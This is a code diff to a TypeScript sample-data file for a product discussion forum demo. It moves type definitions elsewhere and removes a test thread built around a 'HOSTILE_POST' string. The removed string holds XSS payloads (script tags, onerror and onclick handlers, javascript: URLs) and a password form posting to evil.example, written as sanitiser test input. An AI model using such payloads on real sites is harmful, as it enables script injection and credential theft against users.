@@ -5,7 +5,11 @@
  */
 import { categoryQuestions } from './categoryDiscussions';
 import { comparisonQuestions } from './comparisonDiscussions';
+import type { SampleQuestion } from './discussionTypes';
+import { withTestSampleQuestions } from './testDiscussions';
 import { demoUsers } from './users';
+
+export type { SamplePost, SampleQuestion, TaggedItem } from './discussionTypes';
 
 export interface Member {
   id: number;
@@ -17,30 +21,6 @@ export interface Member {
   /** The member's account on the social network, when linked. */
   facebook?: { id: string; link: string };
   expert?: boolean;
-}
-
-export interface TaggedItem {
-  kind: 'PRODUCT' | 'COMPARISON' | 'LINK';
-  /** Catalogue product ids: one for a product, two for a comparison. */
-  productIds: number[];
-  /** Title and path of a plain link. */
-  title?: string;
-  path?: string;
-}
-
-export interface SamplePost {
-  postid: number;
-  userid: number;
-  /** Markup as written. */
-  content: string;
-  created: string;
-  tagged?: TaggedItem[];
-}
-
-export interface SampleQuestion extends SamplePost {
-  title: string;
-  categorySlug: string;
-  answers: SamplePost[];
 }
 
 const EXPERT_IMAGE = '/public/images/aboutus/vale.svg';
@@ -80,14 +60,7 @@ export const allMembers: readonly Member[] = [
   ...discussionAuthors.filter((author) => !members.some((m) => m.slug === author.slug)),
 ];
 
-/** Hostile markup a member might paste: it must reach every screen as harmless text or plain markup. */
-export const HOSTILE_POST =
-  'Try this <img src=x onerror="window.__pwned=1"> <script>window.__pwned=2</script>' +
-  '<a href="javascript:window.__pwned=3">free coupons</a> <b onclick="window.__pwned=4">bold</b> ' +
-  '<iframe src="javascript:window.__pwned=5"></iframe><form action="https://evil.example/"><input name="password"></form>' +
-  ' "quoted" &amp; \'single\' </script> ज़ेंट्रा';
-
-export const sampleQuestions: readonly SampleQuestion[] = [
+const demoQuestions: readonly SampleQuestion[] = [
   {
     postid: 9001,
     userid: 101,
@@ -161,24 +134,10 @@ export const sampleQuestions: readonly SampleQuestion[] = [
       },
     ],
   },
-  {
-    postid: 9666,
-    userid: 103,
-    title: 'Pasted "coupon" <b>offer</b> </script> — is this real?',
-    categorySlug: 'mobiles',
-    content: HOSTILE_POST,
-    created: '2024-05-05 07:00:00',
-    answers: [
-      {
-        postid: 12666,
-        userid: 900,
-        content: `Please never paste code from strangers. ${HOSTILE_POST}`,
-        created: '2024-05-05 07:20:00',
-        tagged: [{ kind: 'PRODUCT', productIds: [1014] }],
-      },
-    ],
-  },
 ];
+
+/** The demo's threads, and the test posts' with the test facilities on (QV_TEST=1). */
+export const sampleQuestions: readonly SampleQuestion[] = withTestSampleQuestions(demoQuestions);
 
 /** The text an expert answers a new question with, once the expert has had a moment. */
 export const EXPERT_FIRST_ANSWER =
